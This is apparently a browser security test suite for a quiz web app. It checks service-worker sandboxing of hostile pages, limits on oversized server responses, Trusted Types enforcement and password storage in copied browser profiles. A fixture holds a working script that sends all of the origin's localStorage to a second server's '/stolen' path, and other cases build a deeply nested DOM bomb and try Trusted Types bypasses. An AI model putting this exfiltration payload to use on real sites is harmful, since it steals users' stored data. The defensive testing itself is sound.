// A hostile quiz server against the app in Chromium: a page of the quiz server's paths opened on
// the app's origin runs as nothing, answers of hostile sizes inside the body limits are shown or
// refused at once without holding the app, and the content policy's Trusted Types hold on every
// screen walked.

import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { cpSync, mkdtempSync, readdirSync, readFileSync, rmSync, statSync } from 'node:fs';
import { readFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { basename, extname, join, normalize } from 'node:path';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { chromium, type BrowserContext, type Page } from 'playwright-core';
import { TEST_BUILD_DIR } from './buildForTests';
import {
  CHROMIUM_ARGS,
  downloadFromCatalogue,
  findChromium,
  frontWindow,
  INSECURE_HOST_RULE,
  insecureUrl,
  PHONE,
  startHarness,
  type Harness,
} from './harness';
import { answerQuestionInView } from './quizPlay';
import { quizAnswer } from '../src/reliability/testing';

const MORE_PATH = 'v1/quizInterface/moreForQuiz_android_en.htm';
const CATALOGUE_PATH = 'v1/quizInterface/getQuizStructure.php';
const QUIZ_PATH = 'v1/quizInterface/getOneQuiz.php';

let harness: Harness;
/** A second local origin: what a page sends away arrives here. */
let elsewhere: Server;
let elsewhereOrigin: string;
/**
 * Filled by the second server's handler with each request's path and query, and emptied after
 * every case, so an empty list means that nothing the current case opened has sent anything away.
 */
const elsewhereAsked: string[] = [];

/**
 * Port 0 has the system pick a free port, so suites running side by side don't collide. The
 * address is read inside the listening callback because the port isn't known earlier, and on a TCP
 * port `address()` is then an object, which the cast relies on.
 */
function listen(server: Server): Promise<string> {
  return new Promise((resolve) =>
    server.listen(0, '127.0.0.1', () => resolve(`http://127.0.0.1:${(server.address() as AddressInfo).port}`)),
  );
}

/**
 * `close` waits for open connections to end, and a browser's keep-alive connections could hold it
 * for a long time, so they are all dropped first.
 */
function stop(server: Server): Promise<unknown> {
  server.closeAllConnections();
  return new Promise((resolve) => server.close(resolve));
}

beforeAll(async () => {
  harness = await startHarness();
  elsewhere = createServer((req, res) => {
    elsewhereAsked.push(req.url ?? '');
    // The wildcard lets a page of any origin, an opaque one included, get its answer, so a request
    // missing from the list was never sent rather than refused here.
    res.writeHead(204, { 'Access-Control-Allow-Origin': '*' });
    res.end();
  });
  elsewhereOrigin = await listen(elsewhere);
});

afterAll(async () => {
  await harness.stop();
  await stop(elsewhere);
});

afterEach(() => {
  harness.server.misbehave(null);
  // Emptied in place because the server's handler pushes to this same array. A request left over
  // from one case would spoil the next one's exact comparison with an empty list or its count of
  // 1.
  elsewhereAsked.length = 0;
});

/** Records every main-thread task over 50 ms of the page (start and duration), from its first script on. */
async function watchLongTasks(context: BrowserContext): Promise<void> {
  // An init script applies to documents loaded after it is added, so this has to be called before
  // the context's page navigates.
  await context.addInitScript(() => {
    const tasks: [number, number][] = [];
    Object.assign(window, { longTasks: tasks });
    // `buffered` also delivers tasks that ended before the observer was registered. The callback
    // appends to the array that `window.longTasks` points to, which `longestTaskSince` reads
    // later.
    new PerformanceObserver((list) =>
      tasks.push(...list.getEntries().map((entry): [number, number] => [entry.startTime, entry.duration])),
    ).observe({
      type: 'longtask',
      buffered: true,
    });
  });
}

/** The page's clock now: tasks that start later are the ones a case counts. */
const pageNow = (page: Page): Promise<number> => page.evaluate(() => performance.now());
/** The longest task since `since`, once the observer has reported what has ended so far. */
async function longestTaskSince(page: Page, since: number): Promise<number> {
  // Observer callbacks arrive in a later task than the one they describe. Reading at once could
  // miss the very task that `act` has just caused.
  await page.waitForTimeout(100);
  // The 0 is the answer when no task matches, where `Math.max` of nothing would give -Infinity.
  // With `since` at 5000 and tasks [4200, 310] and [5100, 80], the first started too early and is
  // left out, so the result is 80.
  return page.evaluate(
    (from) =>
      Math.max(
        0,
        ...(window as unknown as { longTasks: [number, number][] }).longTasks
          .filter(([start]) => start >= from)
          .map(([, duration]) => duration),
      ),
    since,
  );
}

describe("a page of the quiz server's paths on the app's origin", () => {
  // The app and a quiz server that sends its pages with no policy of its own, on one origin, so
  // that the service worker is all that stands between such a page and the app's storage.
  let sameOrigin: Server;
  let appOrigin: string;
  // Two traces show whether the script ran: the title becomes "ran", and the second server is
  // asked for /stolen with all of the origin's localStorage in the query. ELSEWHERE is filled in
  // for each request, since that server's port isn't known when this string is built.
  const HOSTILE_PAGE =
    `<html><body><h1 id="page">Quiz server page</h1><script>` +
    `document.title = 'ran';` +
    `fetch('ELSEWHERE/stolen?' + encodeURIComponent(JSON.stringify(Object.entries(localStorage))), { mode: 'no-cors' });` +
    `</script></body></html>`;
  // Browsers refuse module scripts and service workers that aren't sent with a JavaScript type, so
  // without the .js entry the app would not start from this server. Extensions not listed go out
  // as plain bytes.
  const TYPES: Record<string, string> = {
    '.html': 'text/html',
    '.js': 'text/javascript',
    '.css': 'text/css',
    '.wasm': 'application/wasm',
    '.png': 'image/png',
    '.xml': 'text/xml',
    '.sqlite': 'application/octet-stream',
    '.webmanifest': 'application/manifest+json',
  };

  beforeAll(async () => {
    sameOrigin = createServer((req, res) => {
      // `req.url` holds just a path and query, and `URL` needs a base to parse it. The host is a
      // placeholder, and taking `pathname` drops the query before the comparison and the file
      // lookup.
      const path = new URL(req.url ?? '/', 'http://x').pathname;
      // Matched before the build's files, and sent with a content type as its one explicit header.
      // A content policy seen on this page in the browser therefore didn't come from here.
      if (path === `/${MORE_PATH}`) {
        res.writeHead(200, { 'Content-Type': 'text/html' });
        res.end(HOSTILE_PAGE.replace('ELSEWHERE', elsewhereOrigin));
        return;
      }
      const file = normalize(join(TEST_BUILD_DIR, path === '/' ? 'index.html' : path));
      readFile(file).then(
        (bytes) => {
          res.writeHead(200, { 'Content-Type': TYPES[extname(file)] ?? 'application/octet-stream' });
          res.end(bytes);
        },
        () => {
          res.writeHead(404);
          res.end();
        },
      );
    });
    appOrigin = await listen(sameOrigin);
  });

  afterAll(() => stop(sameOrigin));

  /** Opens the app, leaves a value in its storage, then opens the quiz server's page in its place. */
  async function openPageAfterApp(serviceWorkers: 'allow' | 'block') {
    // Made directly on the browser because `harness.newContext` can't pass `serviceWorkers`. The
    // harness doesn't keep track of this context, so the function closes it itself.
    const context = await harness.browser.newContext({ serviceWorkers });
    const page = await context.newPage();
    await page.goto(`${appOrigin}/`);
    await page.waitForSelector('.ui-window');
    // The worker answers the next navigation only if it is already active, so the first case waits
    // until it controls the page. With workers blocked no controller ever appears, and waiting
    // would just time out.
    if (serviceWorkers === 'allow') await page.waitForFunction(() => navigator.serviceWorker.controller !== null, null, { timeout: 15000 });
    // localStorage belongs to the origin, so a page running as the app could read this value. It
    // is the text the second case looks for in the request sent away.
    await page.evaluate(() => localStorage.setItem('kelvaro-quiz:kept', 'the learner'));
    const answer = await page.goto(`${appOrigin}/${MORE_PATH}`);
    await page.locator('#page').waitFor();
    // A request that should not happen can't be waited for. This pause gives the page's script
    // time to send one before the case concludes that none came.
    await page.waitForTimeout(400);
    const seen = {
      title: await page.title(),
      origin: await page.evaluate(() => self.origin),
      policy: answer?.headers()['content-security-policy'],
    };
    await context.close();
    return seen;
  }

  it('runs no script and reads nothing under the service worker, with no policy from the server', async () => {
    const seen = await openPageAfterApp('allow');
    expect(seen.policy).toContain('sandbox');
    // The markup has no title element, so an empty title means the script didn't set one. "null"
    // is how an opaque origin reads, which a sandbox without allow-same-origin gives, and such a
    // page can't reach the app's localStorage.
    expect([seen.title, seen.origin, elsewhereAsked]).toEqual(['', 'null', []]);
  });

  it('is a page that would run as the app without the service worker (what the server must guard)', async () => {
    const seen = await openPageAfterApp('block');
    // The counterpart of the case above: the same page does run and does send when nothing
    // intervenes, so the empty results there come from the worker and not from a page that could
    // never have worked.
    expect([seen.title, seen.origin]).toEqual(['ran', appOrigin]);
    await expect.poll(() => elsewhereAsked.length).toBe(1);
    // Decoded, the request contains the pair ["kelvaro-quiz:kept","the learner"], among whatever
    // else the app has stored.
    expect(decodeURIComponent(elsewhereAsked[0] ?? '')).toContain('the learner');
  });
});

describe('answers of hostile sizes', () => {
  // 200 000 opening tags of 5 characters and as many closing tags of 6 make 2.2 million
  // characters, nearly all of it depth rather than content.
  const nestedPage = `<html><body><h1 id="ready">More</h1>${'<div>'.repeat(200_000)}x${'</div>'.repeat(200_000)}</body></html>`;
  // Each repeat adds a `p` and a `b`, so 4 500 repeats give the 9 000 elements that the case's
  // name counts.
  const widePage = `<html><body><h1 id="ready">More</h1>${'<p>An item of the page, <b>with bold</b></p>'.repeat(4_500)}</body></html>`;
  // One JSON object per line, with a line break after the last as well. Ids run on from 5000, so
  // 20 000 entries end at 24999. Every entry is a quiz at the top level, and "Wide|Quiz 0" is
  // listed as "Quiz 0", the text the cases look for.
  const catalogue = (entries: number) =>
    Array.from({ length: entries }, (_, i) =>
      JSON.stringify({ id: 5000 + i, parent: 0, Name: `Wide|Quiz ${i}`, isGroup: 0, isPremium: 0, NumberOfQuestions: 1, Description: '' }),
    ).join('\n') + '\n';

  // Each case gets a context with empty storage, which is why the welcome text can serve as the
  // sign that the app has drawn.
  async function openApp(): Promise<Page> {
    const context = await harness.newContext();
    await watchLongTasks(context);
    const page = await context.newPage();
    await page.goto(harness.server.url);
    await page.getByText("Let's get started!").waitFor();
    // Start-up's own later work (the service worker taking over, the store's first image in idle
    // time) is not what a case counts.
    await page.waitForFunction(() => navigator.serviceWorker.controller !== null, null, { timeout: 15000 });
    // Resolves at the first idle moment, or after 3 seconds on a page that never becomes idle, so
    // a busy start can't block the case for good.
    await page.evaluate(() => new Promise((resolve) => requestIdleCallback(resolve, { timeout: 3000 })));
    await page.waitForTimeout(500);
    return page;
  }

  // Every row holds a label, a function that sets the server's answer and one that acts on the
  // page. They are functions because the table is built while tests are being collected, before
  // `beforeAll` has assigned `harness`. The 2000 ms timeouts inside the rows enforce the 2 seconds
  // in the title.
  it.each([
    [
      'a "more" page nested 200 000 deep (2.2 MB) is refused',
      () => harness.server.misbehave({ path: MORE_PATH, body: nestedPage, contentType: 'text/html' }),
      async (page: Page) => {
        await page.getByRole('button', { name: 'More' }).click();
        // The refusal shows up as the app's message about slow fetching, so this text is what
        // tells a refused page from one still loading.
        await page.getByText('Fetching quizzes is taking a long time', { exact: false }).waitFor({ timeout: 2000 });
      },
    ],
    [
      'a "more" page of 9 000 elements is shown',
      () => harness.server.misbehave({ path: MORE_PATH, body: widePage, contentType: 'text/html' }),
      async (page: Page) => {
        await page.getByRole('button', { name: 'More' }).click();
        await page.locator('[data-view-id="morepage"] iframe').contentFrame().locator('#ready').waitFor({ timeout: 2000 });
      },
    ],
    [
      'a catalogue of 20 000 entries shows its first rows',
      () => harness.server.misbehave({ path: CATALOGUE_PATH, body: catalogue(20_000) }),
      async (page: Page) => {
        await page.getByRole('button', { name: 'Download quizzes' }).click();
        await frontWindow(page).getByText('Quiz 0', { exact: true }).waitFor({ timeout: 2000 });
      },
    ],
    [
      'a question of 100 KB of text is refused at import, and its quiz plays without it',
      () =>
        harness.server.misbehave([
          { path: CATALOGUE_PATH, body: catalogue(1) },
          {
            path: QUIZ_PATH,
            body: quizAnswer([
              { id: 1, text: '我_中国人。' },
              { id: 2, text: `${'学中文'.repeat(34_000)}_` },
            ]),
          },
        ]),
      async (page: Page) => {
        await downloadFromCatalogue(page, ['Quiz 0']);
        await frontWindow(page)
          .getByText(/Quiz 0$/)
          .click();
        await page.getByRole('button', { name: 'Start the quiz!' }).click();
        await page.locator('[data-view-id="textquestion"]').first().waitFor({ timeout: 2000 });
        // The quiz was served with two questions, the second of them 102 000 characters and an
        // underscore long. A count of 1 shows that just the short one was kept.
        expect(await page.locator('[data-view-id="quizpages"] [data-view-id="textquestion"]').count()).toBe(1);
      },
    ],
  ])('%s within 2 s, no task holding the page over 200 ms', async (_label, serve, act) => {
    // The answer is set before the app opens, so no request of the page can get the ordinary one
    // first. `since` is taken after start-up has settled, which leaves only the tasks of `act` and
    // what follows it to be measured.
    serve();
    const page = await openApp();
    const since = await pageNow(page);
    await act(page);
    expect(await longestTaskSince(page, since)).toBeLessThanOrEqual(200);
    // Closed here so that one case's heavy page doesn't slow the next. If an assertion fails
    // first, `harness.stop` still closes the context.
    await page.context().close();
  });
});

/** The back key until the start screen is in front; a running quiz asks first and is closed. */
async function backToStartScreen(page: Page): Promise<void> {
  const front = () => frontWindow(page).getAttribute('data-view-id');
  // Closes one window per round. With a quiz over the start screen, `id` is "quiz", Escape brings
  // up the question, the answer closes it, and the next read gives "startscreen" and ends the
  // loop.
  for (let id = await front(); id !== 'startscreen'; id = await front()) {
    await page.keyboard.press('Escape');
    if (id === 'quiz') await page.getByText('Yes, close quiz', { exact: true }).click();
    // Without this wait the next read could still find the closing window in front and press
    // Escape a second time.
    await expect.poll(front).not.toBe(id);
  }
}

describe('Trusted Types', () => {
  it('are enforced, with no violation on any screen walked', async () => {
    const context = await harness.newContext();
    // Listening starts before the app's own scripts run, so violations during start-up are
    // recorded too. The list lives on the window and would start afresh on a reload, so the walk
    // loads the app only once.
    await context.addInitScript(() => {
      const violations: string[] = [];
      Object.assign(window, { violations });
      document.addEventListener('securitypolicyviolation', (event) => violations.push(`${event.violatedDirective} ${event.blockedURI}`));
    });
    const page = await context.newPage();
    const violations = () => page.evaluate(() => (window as unknown as { violations: string[] }).violations);
    await page.goto(harness.server.url);
    await page.getByText("Let's get started!").waitFor();
    await page.waitForFunction(() => navigator.serviceWorker.controller !== null, null, { timeout: 15000 });

    await downloadFromCatalogue(page, ['HSK 1', 'Vocabulary (词汇)', 'Numbers and money']);
    await frontWindow(page)
      .getByText(/Numbers and money$/)
      .click();
    await page.getByRole('button', { name: 'Start the quiz!' }).click();
    await page.locator('[data-view-id="quizpages"] [data-view-id="questionframe"]').first().waitFor();
    await answerQuestionInView(page);
    await backToStartScreen(page);
    await page.getByRole('button', { name: 'Settings' }).click();
    await frontWindow(page).getByText('Go to my account').click();
    // A locator is resolved anew at each use, so `account` means whichever window is in front at
    // that moment. It works here because the account window stays in front through the login.
    const account = frontWindow(page);
    await account.getByRole('button', { name: 'Login', exact: true }).click();
    await account.getByRole('textbox', { name: 'Username' }).fill('xiaoming');
    await account.getByRole('textbox', { name: 'Password' }).fill('nihao-free-1');
    await account.getByRole('button', { name: 'Login !' }).click();
    await account.getByText('Welcome back, xiaoming').waitFor();
    await backToStartScreen(page);
    await page.getByRole('button', { name: 'More' }).click();
    await page.locator('[data-view-id="morepage"] iframe').contentFrame().locator('body *').first().waitFor();
    await backToStartScreen(page);

    // Has to come before the attempts below, which break the policy on purpose and would add
    // violations of their own.
    expect(await violations()).toEqual([]);
    // Shows that the empty list above comes from an enforced policy and not from an absent one. An
    // attempt that went through would read "markup: taken", while a refused one gives the error's
    // name.
    const refused = await page.evaluate(() => {
      const tries: [string, () => void][] = [
        ['markup', () => void (document.createElement('div').innerHTML = '<b>x</b>')],
        ['a script address', () => void (document.createElement('script').src = '/elsewhere.js')],
        [
          'another policy',
          () => {
            const factory = (window as unknown as { trustedTypes: { createPolicy(name: string, rules: object): unknown } }).trustedTypes;
            factory.createPolicy('another', { createHTML: (html: string) => html });
          },
        ],
      ];
      return tries.map(([what, attempt]) => {
        try {
          attempt();
          return `${what}: taken`;
        } catch (error) {
          return `${what}: ${error instanceof Error ? error.name : String(error)}`;
        }
      });
    });
    expect(refused).toEqual(['markup: TypeError', 'a script address: TypeError', 'another policy: TypeError']);
    await context.close();
  });
});

describe('the stored password and a copy of the browser profile', () => {
  const USERNAME = 'xiaoming';
  const PASSWORD = 'nihao-free-1';
  // Both folders of a case are entered as soon as they exist, so they are removed even when the
  // case fails halfway.
  const profiles: string[] = [];
  afterAll(() => {
    for (const profile of profiles) rmSync(profile, { recursive: true, force: true });
  });

  /** A browser of its own on a profile folder, the way a learner's phone keeps one. */
  async function browserOn(profile: string): Promise<{ context: BrowserContext; page: Page }> {
    // A persistent context is a whole browser process with its data on disk. The host rule is a
    // launch flag, so it must be repeated here for the insecure name to resolve.
    const context = await chromium.launchPersistentContext(profile, {
      executablePath: findChromium(),
      args: [...CHROMIUM_ARGS, INSECURE_HOST_RULE],
      viewport: PHONE,
      hasTouch: true,
    });
    // What the app hands the browser's password manager, without the password itself.
    await context.addInitScript(() => {
      const filed: string[] = [];
      Object.assign(window, { filed });
      const container = navigator.credentials as CredentialsContainer | undefined;
      // `navigator.credentials` exists only in secure contexts, although its declared type says
      // otherwise. Under the insecure name the wrapper is skipped and `filed` stays empty, as that
      // case expects.
      if (container === undefined) return;
      // The browser's method needs its container as receiver, and calling it detached would throw.
      // The wrapper passes the call on, so the password manager still gets the credential.
      const store = container.store.bind(container);
      container.store = (credential: Credential) => {
        filed.push(`${credential.type} ${credential.id}`);
        return store(credential);
      };
    });
    // A persistent context normally opens with a page, which is reused. The init script takes
    // effect there at the first navigation, so it has to be added before `startScreen` goes to the
    // address.
    return { context, page: context.pages()[0] ?? (await context.newPage()) };
  }

  /** The start screen, past the notice an insecure origin shows once about installing. */
  async function startScreen(page: Page, address: string): Promise<void> {
    await page.goto(address);
    await page.getByText("Let's get started!").waitFor();
    await page.waitForTimeout(500);
    const notice = page.getByRole('alertdialog');
    // `isVisible` answers at once without waiting, hence the pause before it. Where no notice
    // appears, the step is skipped.
    if (await notice.isVisible()) await notice.getByRole('button', { name: 'OK' }).click();
  }

  async function openAccount(page: Page): Promise<void> {
    await page.getByRole('button', { name: 'Settings' }).click();
    await frontWindow(page).getByText('Go to my account').click();
    // Either button shows that the window has settled: Logout when someone is logged in, Login
    // otherwise. `first` keeps the wait from failing if both should match.
    await frontWindow(page)
      .getByRole('button', { name: 'Logout' })
      .or(frontWindow(page).getByRole('button', { name: 'Login', exact: true }))
      .first()
      .waitFor();
  }

  /** The names of the app's credential records, as its IndexedDB holds them now. */
  const credentialRecords = (page: Page): Promise<string[]> =>
    page.evaluate(
      () =>
        new Promise<string[]>((resolve, reject) => {
          const opening = indexedDB.open('kelvaro-quiz');
          opening.onerror = () => reject(new Error('the database does not open'));
          opening.onsuccess = () => {
            // Reads the record names and not their contents, in a transaction that is read-only by
            // default.
            const keys = opening.result.transaction('credentials').objectStore('credentials').getAllKeys();
            keys.onsuccess = () => {
              resolve(keys.result.map(String));
              // An open connection would hold up a later version change or deletion of the
              // database, and this function is polled, so each call closes its own.
              opening.result.close();
            };
          };
        }),
    );

  /** Every file of the folder whose bytes hold the text, in UTF-8 or UTF-16. */
  function filesHolding(folder: string, text: string): string[] {
    // Text can be stored in either form: "ni" is the bytes 6e 69 in UTF-8 but 6e 00 69 00 in
    // UTF-16, so a search for one misses the other.
    const forms = [Buffer.from(text, 'utf8'), Buffer.from(text, 'utf16le')];
    const found: string[] = [];
    const visit = (path: string): void => {
      // An entry that can't be found, such as a link with no target, gives undefined instead of an
      // exception and is passed over. So is anything that is neither a folder nor a regular file,
      // such as a socket.
      const info = statSync(path, { throwIfNoEntry: false });
      if (info?.isDirectory()) for (const name of readdirSync(path)) visit(join(path, name));
      else if (info?.isFile() && forms.some((form) => readFileSync(path).includes(form))) found.push(path);
    };
    visit(folder);
    return found;
  }

  // The last column, `copyLogsIn`, also marks the insecure origin: it decides whether the warning
  // about plain http is answered, whether `filed` must be empty, and whether the copied profile
  // should end up logged in.
  it.each([
    [
      "where the browser's password manager keeps it (PasswordCredential, on localhost), the app's own storage holds nothing that opens it",
      () => harness.server.url,
      'secret:in-password-manager',
      false,
    ],
    [
      'in the sealed fallback of an insecure origin, which keeps it from being read in the files but not from a copy of the profile',
      () => insecureUrl(harness.server),
      'secret:password',
      true,
    ],
  ])('%s', async (_label, address, record, copyLogsIn) => {
    const profile = mkdtempSync(join(tmpdir(), 'quiz-profile-'));
    const copy = mkdtempSync(join(tmpdir(), 'quiz-profile-copy-'));
    profiles.push(profile, copy);

    const first = await browserOn(profile);
    await startScreen(first.page, address());
    await openAccount(first.page);
    const account = frontWindow(first.page);
    await account.getByRole('button', { name: 'Login', exact: true }).click();
    await account.getByRole('textbox', { name: 'Username' }).fill(USERNAME);
    await account.getByRole('textbox', { name: 'Password' }).fill(PASSWORD);
    await account.getByRole('button', { name: 'Login !' }).click();
    // A plain http address is named first, once.
    if (copyLogsIn) await first.page.getByRole('alertdialog').getByRole('button', { name: 'Login' }).click();
    await account.getByText(`Welcome back, ${USERNAME}`).waitFor();
    // The record may be written after the welcome appears, so it is polled for. Closing the
    // browser sooner could leave the copy without it.
    await expect.poll(() => credentialRecords(first.page), { timeout: 10000 }).toContain(record);
    // The list lives in the page's window, so it has to be read before the context closes.
    const filed = await first.page.evaluate(() => (window as unknown as { filed: string[] }).filed);
    // Ends this browser before its folder is copied, so the files are written out and no longer
    // changing.
    await first.context.close();
    // The password manager was handed the login only where it exists.
    expect(filed).toEqual(copyLogsIn ? [] : [`password ${USERNAME}`]);

    // Chromium marks a profile in use with files whose names begin with Singleton. Copied along,
    // they could make the second browser take its folder for one that is already open.
    cpSync(profile, copy, { recursive: true, filter: (path) => !basename(path).startsWith('Singleton') });
    // Holds in both cases: even where the copy can log in, the password doesn't appear as readable
    // text in any file.
    expect(filesHolding(copy, PASSWORD)).toEqual([]);
    const second = await browserOn(copy);
    // The start-up login runs with whatever password the copy gives; its answer is awaited.
    const verified = second.page.waitForResponse((answer) => answer.url().includes('encUser='), { timeout: 15000 });
    await startScreen(second.page, address());
    // The listener was set up before the navigation, because the answer can arrive while
    // `startScreen` is still working and would be missed by a wait begun here.
    await verified;
    await second.page.waitForTimeout(200);
    await openAccount(second.page);
    // Checked without waiting, so it depends on the steps before it: the login's answer has come,
    // the app has had 200 ms to act on it, and `openAccount` has seen one of the two buttons.
    const loggedIn = await frontWindow(second.page).getByText(`Welcome back, ${USERNAME}`).isVisible();
    await second.context.close();
    expect(loggedIn).toBe(copyLogsIn);
  });
});
